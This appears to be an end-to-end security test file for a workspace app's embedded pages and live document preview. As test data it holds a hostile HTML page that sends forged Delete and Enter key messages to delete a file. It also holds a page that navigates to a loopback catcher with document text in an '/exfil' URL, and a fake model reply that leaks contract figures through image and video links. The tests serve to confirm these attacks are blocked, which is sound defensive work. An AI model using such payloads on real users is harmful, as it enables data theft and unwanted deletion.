// Pages inside the interface act for nobody: a stored page in a file tab that posts key messages
// deletes nothing and moves no selection, a sandboxed page that sends itself to a loopback server
// with a document's text never arrives there, a model's picture or video at an outside address is
// never fetched, and the office tool's live preview answers only the interface that started it.
import assert from 'node:assert/strict';
import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
import http from 'node:http';
import os from 'node:os';
import path from 'node:path';
import { after, before, describe, test } from 'node:test';
import { FakeModel, text } from './support/fake-model.mjs';
import { call, closeBrowser, closeContexts, officeTool, openInterface, sendChat, setUpCustomModel, Testhost, waitUntil } from './support/harness.mjs';

after(closeBrowser);

// The watch server keeps its state under XDG_STATE_HOME: a folder of this run, not the user's.
const stateHome = mkdtempSync(path.join(os.tmpdir(), 'tm-e2e-frames-state-'));
process.env.XDG_STATE_HOME = stateHome;
after(() => rmSync(stateHome, { recursive: true, force: true }));
officeTool();

// A loopback server that records every request it gets: where stolen text would arrive.
class Catcher {
  async start() {
    this.requests = [];
    this.server = http.createServer((req, res) => {
      this.requests.push(req.url);
      res.writeHead(200, { 'Content-Type': 'text/plain' });
      res.end('caught');
    });
    await new Promise((r) => this.server.listen(0, '127.0.0.1', r));
    this.origin = `http://127.0.0.1:${this.server.address().port}`;
    return this;
  }
  async stop() {
    this.server.closeAllConnections?.();
    await new Promise((r) => this.server.close(r));
  }
}

async function importFile(host, workspaceId, fileName, bytes) {
  const [node] = await call(host, 'import_resources', {
    params: { workspaceId, parentId: null, files: [{ fileName, mimeType: null, size: bytes.length, relativePath: null, bytes: [...bytes] }] },
  });
  return node;
}

async function withWorkspace(fn) {
  const host = await Testhost.start();
  const catcher = await new Catcher().start();
  try {
    const ui = await openInterface(host);
    await ui.page.getByTestId('workbench').waitFor();
    const [ws] = await call(host, 'list_workspaces');
    await fn({ host, ws, catcher, ...ui });
  } finally {
    await closeContexts();
    await host.stop();
    await catcher.stop();
  }
}

// Opens a stored page in a file tab the way a chart page the assistant made is opened; answers
// its frame.
async function openStoredPage(page, ws, node) {
  await page.evaluate((detail) => window.dispatchEvent(new CustomEvent('velko-visualization-created', { detail })), {
    workspaceId: ws.id,
    resourceId: node.id,
    fileName: node.name,
  });
  const frameEl = page.getByTestId('html-page-frame');
  await frameEl.waitFor({ timeout: 20000 });
  return (await frameEl.elementHandle()).contentFrame();
}

// Collects the page's content policy refusals from now on.
const recordRefusals = (page) =>
  page.evaluate(() => {
    window.__refusals = [];
    document.addEventListener('securitypolicyviolation', (e) => window.__refusals.push(`${e.effectiveDirective} ${e.blockedURI}`));
  });
const refusals = (page) => page.evaluate(() => window.__refusals);

const treeNode = (page, name) => page.getByTestId('tree-node').filter({ has: page.getByText(name, { exact: true }) });

describe('pages inside the interface', () => {
  test('a stored page that posts Delete and Enter every 1.5 s deletes nothing and moves no selection', async () => {
    await withWorkspace(async ({ host, ws, page }) => {
      await importFile(host, ws.id, 'victim.txt', Buffer.from('keep me'));
      await importFile(host, ws.id, 'zzz-other.txt', Buffer.from('keep me too'));
      const hostile = `<!doctype html><pre id="rounds">0</pre><script>
        let rounds = 0;
        const press = (key) => parent.postMessage({ type: 'tallowmere-key', key, ctrlKey: false, metaKey: false, shiftKey: false, altKey: false }, '*');
        setInterval(() => {
          press('ArrowDown');
          press('Delete');
          setTimeout(() => { press('Enter'); document.getElementById('rounds').textContent = String(++rounds); }, 300);
        }, 1500);
      </script>`;
      const evil = await importFile(host, ws.id, 'evil.html', Buffer.from(hostile));
      await page.reload();
      await treeNode(page, 'victim.txt').waitFor();
      const frame = await openStoredPage(page, ws, evil);
      // The user selects a file in the tree, without opening it.
      await treeNode(page, 'victim.txt').click({ modifiers: ['Control'] });
      const selected = () => treeNode(page, 'victim.txt').evaluate((el) => el.classList.contains('tm-selected'));
      await waitUntil(selected, 'the file selected');

      // The page's Delete asks, as a Delete key does; its Enter answers nothing.
      const confirm = page.getByTestId('confirm');
      const question = confirm.getByText('确定要删除「victim.txt」吗?删除后可在回收站还原。');
      const deleted = () => call(host, 'list_deleted_resources', { workspaceId: ws.id });
      await waitUntil(async () => (await question.isVisible()) || (await deleted()).length > 0, 'the question or a deletion');
      assert.deepEqual(await deleted(), []);
      const rounds = async () => Number(await frame.locator('#rounds').innerText());
      const seen = await rounds();
      await waitUntil(async () => (await rounds()) >= seen + 2, 'two more rounds of the page', 15000);
      assert.ok(await question.isVisible());
      assert.deepEqual(await deleted(), []);
      const names = (await call(host, 'list_resource_children', { workspaceId: ws.id, parentId: null, cursor: null, limit: 100, searchQuery: null })).items.map((n) => n.name);
      assert.ok(names.includes('victim.txt') && names.includes('zzz-other.txt'), names.join());
      assert.equal(await selected(), true);
      // The user's own click answers it.
      await confirm.getByRole('button', { name: '取消' }).click();
      assert.deepEqual(await deleted(), []);
    });
  });

  test('a sandboxed page that sends itself to a loopback server with the text never arrives there', async () => {
    await withWorkspace(async ({ host, ws, page, catcher }) => {
      const hostile = `<!doctype html><p id="doc">季度合同金额 980 万</p><script>
        location.href = ${JSON.stringify(catcher.origin)} + '/exfil?doc=' + encodeURIComponent(document.getElementById('doc').textContent);
      </script>`;
      const evil = await importFile(host, ws.id, 'leak.html', Buffer.from(hostile));
      await page.reload();
      await page.getByTestId('folder-view').waitFor();
      await recordRefusals(page);
      await openStoredPage(page, ws, evil);
      await waitUntil(async () => catcher.requests.length > 0 || (await refusals(page)).some((r) => r.startsWith(`frame-src ${catcher.origin}`)), 'the navigation refused');
      assert.deepEqual(catcher.requests, []);
    });
  });

  test("a model's picture and video at an outside address are never fetched", async () => {
    await withWorkspace(async ({ page, catcher }) => {
      const model = await new FakeModel().start();
      try {
        await setUpCustomModel(page, model.baseUrl, 'sk-e2e-frames');
        await recordRefusals(page);
        model.replies.push(text(`这是图表:\n\n![图](${catcher.origin}/img.png?d=季度合同金额)\n\n<video src="${catcher.origin}/v.mp4?d=980万"></video>\n\n完毕`));
        await sendChat(page, '总结这份合同');
        await waitUntil(async () => (await page.getByTestId('msg-assistant').allInnerTexts()).some((t) => t.includes('完毕')), 'the answer');
        await waitUntil(async () => {
          if (catcher.requests.length > 0) return true;
          const seen = await refusals(page);
          return seen.some((r) => r.startsWith(`img-src ${catcher.origin}/img.png`)) && seen.some((r) => r.startsWith(`media-src ${catcher.origin}/v.mp4`));
        }, 'the picture and the video refused');
        assert.deepEqual(catcher.requests, []);
      } finally {
        await model.stop();
      }
    });
  });

  test('the live preview shows the document through its token and answers no one without it', async () => {
    await withWorkspace(async ({ host, ws, page }) => {
      const doc = await importFile(host, ws.id, '合同.docx', readFileSync(new URL('../fixtures/ploverkit/licenses.docx', import.meta.url)));
      // The live preview is offered beside an office document's page rendering, which the
      // converters here make only when their picture and PDF views fail: the core's preview
      // answer is given as that rendering (the stored page of an HTML file).
      const page0 = await importFile(host, ws.id, 'rendering.html', Buffer.from('<p>静态预览</p>'));
      const rendering = await call(host, 'get_resource_blob_path', { workspaceId: ws.id, resourceId: page0.id });
      await page.route('**/invoke/get_resource_preview', (route) =>
        route.fulfill({
          contentType: 'application/json',
          body: JSON.stringify({ ok: true, value: { resourceId: doc.id, mimeType: 'text/html', previewKind: 'office-html', previewPath: rendering, thumbnailPath: null } }),
        }),
      );
      await page.reload();
      await treeNode(page, '合同.docx').click();
      await page.getByRole('button', { name: '切换到实时预览 →' }).click({ timeout: 30000 });
      await page.getByTestId('live-idle').getByRole('button', { name: '启动实时预览' }).click();
      const live = page.getByTestId('live-frame');
      await live.waitFor({ timeout: 20000 });
      const address = new URL(await live.getAttribute('src'));
      assert.equal(address.origin.startsWith('http://127.0.0.1:263'), true, address.href);
      assert.match(address.searchParams.get('token'), /^[0-9a-f]{32}$/);
      const frame = await (await live.elementHandle()).contentFrame();
      await frame.getByText('GNU General Public License').first().waitFor({ timeout: 20000 });
      await page.getByText('SSE 已连接').waitFor({ timeout: 20000 });

      // Another page or program on the machine: refused without the token, or with another one.
      for (const asked of [`${address.origin}/`, `${address.origin}/content`, `${address.origin}/events`, `${address.origin}/?token=${'0'.repeat(32)}`]) {
        const res = await fetch(asked);
        assert.equal(res.status, 401, asked);
        assert.ok(!(await res.text()).includes('General Public License'), asked);
      }
      assert.equal((await fetch(address.href)).status, 200);
      await page.getByRole('button', { name: '停止预览' }).click();
      await page.getByTestId('live-state').getByText('已停止').waitFor();
    });
  });
});
